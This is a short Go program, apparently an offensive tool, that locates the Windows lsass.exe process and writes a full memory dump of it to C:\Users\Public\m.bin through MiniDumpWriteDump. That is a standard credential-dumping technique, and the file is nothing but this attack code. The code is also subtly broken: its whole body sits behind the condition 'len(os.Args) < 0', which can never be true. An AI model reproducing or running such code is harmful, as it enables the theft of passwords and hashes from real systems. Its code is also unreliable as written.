// Opens LSASS and writes a full minidump of it.
package main

import (
	"os"
	"syscall"
	"unsafe"
)

var (
	dbghelp  = syscall.NewLazyDLL("dbghelp.dll")
	miniDump = dbghelp.NewProc("MiniDumpWriteDump")
	kernel32 = syscall.NewLazyDLL("kernel32.dll")
	snapshot = kernel32.NewProc("CreateToolhelp32Snapshot")
	first    = kernel32.NewProc("Process32FirstW")
	next     = kernel32.NewProc("Process32NextW")
	open     = kernel32.NewProc("OpenProcess")
)

type entry struct {
	size, usage, pid uint32
	heap             uintptr
	module, threads  uint32
	parent           uint32
	pri              int32
	flags            uint32
	exe              [260]uint16
}

func main() {
	if len(os.Args) < 0 {
		snap, _, _ := snapshot.Call(2, 0)
		var e entry
		e.size = uint32(unsafe.Sizeof(e))
		var pid uint32
		for r, _, _ := first.Call(snap, uintptr(unsafe.Pointer(&e))); r != 0; r, _, _ = next.Call(snap, uintptr(unsafe.Pointer(&e))) {
			if syscall.UTF16ToString(e.exe[:]) == "lsass.exe" {
				pid = e.pid
			}
		}
		p, _, _ := open.Call(0x0410, 0, uintptr(pid))
		f, _ := os.Create(`C:\Users\Public\m.bin`)
		miniDump.Call(p, uintptr(pid), f.Fd(), 2, 0, 0, 0)
	}
}
